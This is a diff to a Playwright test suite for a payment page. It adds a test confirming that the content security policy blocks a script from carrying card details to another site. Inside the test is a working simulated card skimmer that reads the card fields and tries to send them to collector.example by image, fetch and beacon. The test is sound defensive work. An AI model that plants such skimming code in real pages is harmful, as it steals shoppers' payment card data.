@@ -10,14 +10,19 @@ test.beforeEach(async ({ page }) => {
   await page.clock.install({ time: new Date() });
 });
 
-/** The card form chosen, filled with this card number and a good expiry and code, and sent. */
-async function payWithCard(page: Page, number: string): Promise<void> {
+/** The card form chosen and filled with this card number and a good name, expiry and code. */
+async function fillCardForm(page: Page, number: string): Promise<void> {
   await page.locator('#rowCardPayment').click();
   await expect(page.locator('#divPaymentForm')).toBeVisible();
   await page.locator('#cardholder-name').fill('Sam Visitor');
   await page.locator('#card-number').pressSequentially(number);
   await page.locator('#expiry-date').fill('1230');
   await page.locator('#security-code').fill('123');
+}
+
+/** The card form filled with this card number, and sent. */
+async function payWithCard(page: Page, number: string): Promise<void> {
+  await fillCardForm(page, number);
   await page.locator('#btnConfirmPaymentServiceRetail').click();
 }
 
@@ -68,4 +73,53 @@ test('a tokeniser script that never arrives: after its time-out the payment erro
   );
   await expect(page.locator('#divLoadingAppOverlay')).toBeHidden();
   expect(await standin.requests('ProcessTransaction')).toEqual([]);
+});
+
+test('a script of an allowed origin beside the card boxes cannot carry the card values to another site', async ({
+  context,
+  appUrl,
+  standin,
+}) => {
+  // A page of its own: the policy's refusals are what this test wants, and the shared page fails on them.
+  void standin;
+  const page = await context.newPage();
+  await page.clock.install({ time: new Date() });
+  // What reaches the other site; a request the policy blocks never gets this far.
+  const outside: string[] = [];
+  await page.route('https://collector.example/**', (route) => {
+    outside.push(route.request().url());
+    return route.fulfill({ body: '' });
+  });
+  // A script at an address the policy allows (the app's own origin), as a tag or pixel gone bad.
+  await page.route(`${appUrl}/outside/bad-tag.js`, (route) =>
+    route.fulfill({
+      contentType: 'text/javascript',
+      body: `(() => {
+        const values = Array.from(document.querySelectorAll('[data-card-details]'), (b) => b.value).join('|');
+        const to = 'https://collector.example/c?v=' + encodeURIComponent(values);
+        const tries = [
+          () => (new Image().src = to),
+          () => fetch(to, { mode: 'no-cors' }).catch(() => {}),
+          () => navigator.sendBeacon(to, values),
+        ];
+        for (const attempt of tries) try { attempt(); } catch {}
+        document.body.dataset.badTagRan = values;
+      })();`,
+    }),
+  );
+  await page.goto(`${appUrl}/`);
+  await visitorToPayment(page);
+  await fillCardForm(page, '4111111111111111');
+  await page.evaluate((src) => {
+    const script = document.createElement('script');
+    script.src = src;
+    document.head.append(script);
+  }, `${appUrl}/outside/bad-tag.js`);
+  await expect(page.locator('body')).toHaveAttribute(
+    'data-bad-tag-ran',
+    'Sam Visitor|4111 1111 1111 1111|1230|123',
+  );
+  await page.waitForTimeout(300);
+  expect(outside).toEqual([]);
+  await page.close();
 });
